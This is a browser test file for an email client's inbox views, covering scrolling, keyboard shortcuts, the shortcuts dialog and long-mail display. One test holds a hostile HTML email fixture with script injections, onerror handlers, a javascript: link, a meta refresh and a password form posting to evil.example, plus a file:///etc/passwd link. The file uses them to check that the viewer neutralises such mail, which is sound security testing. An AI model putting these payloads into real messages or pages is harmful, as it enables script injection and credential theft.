// Browser tests of the inbox views in Debian's Chromium: the real page (dist/) against a fake bridge for the
// list and its keys, and the view harness (build/harness) for mail bodies the fake bridge cannot deliver.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { after, before, describe, test } from 'node:test';
import { announceNewMessages, appDir, gmailAccountBridge, installFakeBridge, launchChromium, openDesktopPage } from './chromium-setup.mjs';
import { syncItems } from './inbox-fixtures.mjs';
import { startStaticServer } from './static-server.mjs';

const oneAccount = gmailAccountBridge({ answers: { 'plugin:shell|open': null } });

describe('inbox views in Chromium', () => {
  let browser;
  let app;
  let harness;

  before(async () => {
    execFileSync('npx', ['vite', 'build', '--config', 'vite.harness.config.ts'], { cwd: appDir, stdio: 'ignore' });
    app = await startStaticServer(`${appDir}dist`);
    harness = await startStaticServer(`${appDir}build/harness`);
    browser = await launchChromium();
  });
  after(async () => {
    await browser?.close();
    await app?.close();
    await harness?.close();
  });

  async function openInbox(count) {
    const { context, page, errors } = await openDesktopPage(browser, { origin: app.origin, bridge: oneAccount });
    await page.goto('/app');
    await page.getByRole('heading', { name: 'Inbox' }).waitFor();
    await announceNewMessages(page, syncItems(count));
    return { context, page, errors };
  }

  const rowsInDom = (page) => page.locator('[data-message-id]').count();
  const range = (page) => page.getByRole('toolbar', { name: 'List actions' }).locator('span.font-mono').last().textContent();

  test('5,000 messages: only the rows in view are drawn; scrolling to the end grows the window', async () => {
    const { context, page, errors } = await openInbox(5_000);
    await page.getByText('Lunch on Friday? #1', { exact: false }).first().waitFor();
    assert.equal(await range(page), '1–50 of 5000');
    assert.ok((await rowsInDom(page)) < 30, 'virtualised: a screenful plus the overscan');
    const list = page.getByLabel('Messages', { exact: true });
    for (let i = 0; i < 4; i += 1) {
      await list.evaluate((el) => el.scrollTo(0, el.scrollHeight));
      await page.waitForTimeout(100);
    }
    await page.waitForFunction(() => {
      const spans = document.querySelectorAll('[aria-label="List actions"] span.font-mono');
      const text = spans[spans.length - 1]?.textContent ?? '';
      return /^1–(\d+) of 5000$/.test(text) && Number(text.slice(2).split(' ')[0]) >= 150;
    });
    assert.ok((await rowsInDom(page)) < 40, 'still virtualised after growing');
    assert.deepEqual(errors, []);
    await context.close();
  });

  test('keys on the real list: j and k open messages in list order, s stars, e archives, # deletes', async () => {
    const { context, page } = await openInbox(30);
    await page.locator('[data-message-id]').first().waitFor();
    const order = await page.locator('[data-message-id]').evaluateAll((rows) => rows.map((r) => r.getAttribute('data-message-id')));
    const subjectOf = (id) => syncItems(30).find((m) => id === m.id || id === `reg-gmail-${m.id}`).subject;
    const openHeading = () => page.locator('article h1').textContent();
    assert.equal(await range(page), '1–30 of 30');

    await page.keyboard.press('j');
    assert.equal(await openHeading(), subjectOf(order[0]));
    await page.keyboard.press('j');
    assert.equal(await openHeading(), subjectOf(order[1]));
    await page.keyboard.press('k');
    assert.equal(await openHeading(), subjectOf(order[0]));

    const star = page.locator('article').getByRole('button', { name: /^(Star|Unstar)$/ });
    const starredBefore = await star.getAttribute('aria-pressed');
    await page.keyboard.press('s');
    assert.notEqual(await star.getAttribute('aria-pressed'), starredBefore);

    await page.keyboard.press('e');
    await page.getByText('Message archived').waitFor();
    assert.equal(await page.locator('article').count(), 0, 'archiving closes the message');
    assert.equal(await range(page), '1–29 of 29');
    assert.equal(await page.locator(`[data-message-id="${order[0]}"]`).count(), 0, 'archived message left the list');
    await page.getByRole('button', { name: 'Undo' }).click();
    await page.waitForFunction(() => [...document.querySelectorAll('[aria-label="List actions"] span.font-mono')].some((s) => s.textContent === '1–30 of 30'));

    await page.keyboard.press('j');
    const opened = await openHeading();
    await page.keyboard.press('#');
    await page.getByText('Message deleted').waitFor();
    assert.equal(await page.locator('article').count(), 0, 'deleting closes the message');
    assert.equal(await page.getByText(opened, { exact: true }).count(), 0);
    await context.close();
  });

  test('the shortcuts dialog keeps the focus inside and gives it back on Escape', async () => {
    const { context, page } = await openInbox(5);
    await page.locator('[data-message-id]').first().waitFor();
    await page.getByRole('button', { name: 'Refresh inbox' }).focus();
    await page.keyboard.press('?');
    const dialog = page.getByRole('dialog', { name: 'Keyboard Shortcuts' });
    await dialog.waitFor();
    assert.equal(await page.evaluate(() => document.activeElement?.getAttribute('aria-label')), 'Close dialog');
    for (let i = 0; i < 5; i += 1) {
      await page.keyboard.press(i % 2 ? 'Shift+Tab' : 'Tab');
      assert.equal(await dialog.evaluate((d) => d.contains(document.activeElement)), true, 'focus stays in the dialog');
    }
    await dialog.getByText('Star / unstar').waitFor();
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'detached' });
    assert.equal(await page.evaluate(() => document.activeElement?.getAttribute('aria-label')), 'Refresh inbox');
    await context.close();
  });

  test('a hostile mail renders inert; only its http/https link reaches openExternal, mailto opens compose', async () => {
    const context = await browser.newContext({ baseURL: harness.origin });
    await installFakeBridge(context, oneAccount);
    const page = await context.newPage();
    // Requests the frame's own policy refused never reach the network; any other foreign request is a leak.
    const foreign = [];
    const own = (url) => url.startsWith(harness.origin) || url.startsWith('data:') || url.startsWith('about:');
    page.on('requestfinished', (r) => !own(r.url()) && foreign.push(r.url()));
    page.on('requestfailed', (r) => !own(r.url()) && !/csp|blocked/i.test(r.failure()?.errorText ?? '') && foreign.push(`${r.url()} ${r.failure()?.errorText}`));
    page.on('dialog', (d) => {
      foreign.push(`dialog ${d.message()}`);
      void d.dismiss();
    });
    await page.goto('/');
    const html = `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=https://evil.example/refresh">
      <script>parent.__pwned = 'script'</script></head><body>
      <p id="hello">Quarterly numbers</p>
      <img src="https://tracker.example/pixel.gif" onerror="parent.__pwned='onerror'">
      <img src="x" onerror="parent.__pwned='onerror2'">
      <a id="js" href="javascript:parent.__pwned='link'">javascript link</a>
      <a id="web" href="https://example.org/report?q=1">web link</a>
      <a id="mail" href="mailto:bo@example.org?subject=Hello">mail link</a>
      <a id="file" href="file:///etc/passwd">file link</a>
      <form action="https://evil.example/post"><input name="password"><button id="go">Go</button></form>
      <svg><script>parent.__pwned='svg'</script></svg>
      <iframe src="https://evil.example/frame"></iframe>
      </body></html>`;
    await page.evaluate((body) =>
      window.__showMessage({
        id: 'reg-gmail-hostile', type: 'regular', from: 'Mallory <mallory@evil.example>', subject: 'Hostile', snippet: '', timestamp: Date.now(),
        isRead: true, isStarred: false, isArchived: false, isSpam: false, isDraft: false, isSent: false, labelIds: [], securityTier: null,
        raw: { id: 'hostile', provider: 'gmail', from: 'mallory@evil.example', to: ['me@example.com'], subject: 'Hostile', body, contentType: 'text/html', attachments: [], timestamp: Date.now(), labels: [], isRead: true },
      }), html);
    const frameElement = page.locator('iframe[title="Email content"]');
    await frameElement.waitFor();
    assert.equal(await frameElement.getAttribute('sandbox'), 'allow-same-origin');
    const frame = page.frameLocator('iframe[title="Email content"]');
    await frame.getByText('Quarterly numbers').waitFor();
    await page.getByText('External images hidden for privacy.').waitFor();

    const inside = await frameElement.evaluate((f) => {
      const d = f.contentDocument;
      return {
        scripts: d.querySelectorAll('script').length,
        forms: d.querySelectorAll('form, input, button').length,
        refresh: d.querySelectorAll('meta[http-equiv="refresh"]').length,
        frames: d.querySelectorAll('iframe').length,
        handlers: [...d.querySelectorAll('*')].some((el) => [...el.attributes].some((a) => a.name.startsWith('on'))),
        jsHref: [...d.querySelectorAll('a')].find((a) => a.textContent === 'javascript link')?.getAttribute('href') ?? null,
      };
    });
    assert.deepEqual(inside, { scripts: 0, forms: 0, refresh: 0, frames: 0, handlers: false, jsHref: null });

    for (const text of ['javascript link', 'file link', 'web link', 'mail link']) await frame.getByText(text).click();
    const opened = await page.evaluate(() => window.__fakeBridge.calls.filter((c) => c.cmd === 'plugin:shell|open').map((c) => c.args.path));
    assert.deepEqual(opened, ['https://example.org/report?q=1']);
    assert.match(await page.getByLabel('Compose context').textContent(), /"from":"bo@example.org","subject":"Hello"/);
    await page.waitForTimeout(300);
    assert.equal(await page.evaluate(() => window.__pwned ?? null), null);
    assert.equal(await frameElement.evaluate((f) => [...f.contentDocument.querySelectorAll('p')].some((p) => p.textContent === 'Quarterly numbers')), true, 'the frame never navigated');
    assert.deepEqual(foreign, [], 'no request left the page before "Show images"');
    await context.close();
  });

  test('a long mail opened from its row shows its top first, then grows to its whole height without moving', async () => {
    const context = await browser.newContext({ baseURL: harness.origin, viewport: { width: 1200, height: 800 } });
    await installFakeBridge(context, oneAccount);
    const page = await context.newPage();
    const errors = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto('/?view=list');
    await page.waitForFunction(() => typeof window.__bench === 'object');
    for (const hover of [0, 400]) {
      const { id, subject, paragraphs } = await page.evaluate(() => window.__bench.listHtmlMessage(200 * 1024));
      // Where the third paragraph stands on the first frame that shows the mail, and once all of it is in.
      await page.evaluate(() => {
        window.__firstSeen = new Promise((resolve) => {
          const look = () => {
            const frame = document.querySelector('iframe[title="Email content"]');
            const p = frame?.contentDocument?.querySelectorAll('p')[2];
            if (p) resolve({ top: p.getBoundingClientRect().top + frame.getBoundingClientRect().top, count: frame.contentDocument.querySelectorAll('p').length });
            else requestAnimationFrame(look);
          };
          requestAnimationFrame(look);
        });
      });
      const row = page.locator(`[data-message-id="${id}"]`).getByText(subject);
      await row.hover();
      await page.waitForTimeout(hover);
      await row.click();
      const first = await page.evaluate(() => window.__firstSeen);
      const frame = page.locator('iframe[title="Email content"]');
      await page.waitForFunction((n) => document.querySelector('iframe[title="Email content"]')?.contentDocument?.querySelectorAll('p').length === n, paragraphs);
      await page.waitForFunction(() => {
        const f = document.querySelector('iframe[title="Email content"]');
        return Math.abs(f.getBoundingClientRect().height - f.contentDocument.documentElement.getBoundingClientRect().height) < 1;
      });
      assert.ok(first.count < paragraphs, `the first frame held ${first.count} of ${paragraphs} paragraphs`);
      const after = await frame.evaluate((f) => f.contentDocument.querySelectorAll('p')[2].getBoundingClientRect().top + f.getBoundingClientRect().top);
      assert.equal(after, first.top, 'the top of the mail stays where it was first drawn');
      assert.ok((await frame.boundingBox()).height > 20_000, 'the frame takes the whole mail');
      if (hover > 0) {
        // A narrower window makes the mail taller: the frame follows.
        const before = (await frame.boundingBox()).height;
        await page.setViewportSize({ width: 420, height: 800 });
        await page.waitForFunction((h) => {
          const f = document.querySelector('iframe[title="Email content"]');
          const content = f.contentDocument.documentElement.getBoundingClientRect().height;
          return content > h && Math.abs(f.getBoundingClientRect().height - content) < 1;
        }, before);
        await page.setViewportSize({ width: 1200, height: 800 });
      }
      await page.getByRole('button', { name: 'Back to inbox' }).click();
    }
    assert.deepEqual(errors, []);
    await context.close();
  });
});
